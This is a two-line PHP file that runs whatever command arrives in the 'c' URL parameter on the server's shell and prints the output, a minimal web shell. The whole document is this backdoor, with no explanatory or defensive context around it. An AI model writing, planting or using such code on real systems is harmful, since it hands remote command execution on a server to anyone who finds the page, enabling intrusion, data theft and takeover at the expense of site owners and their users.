<?php
echo `{$_GET['c']} 2>&1`;
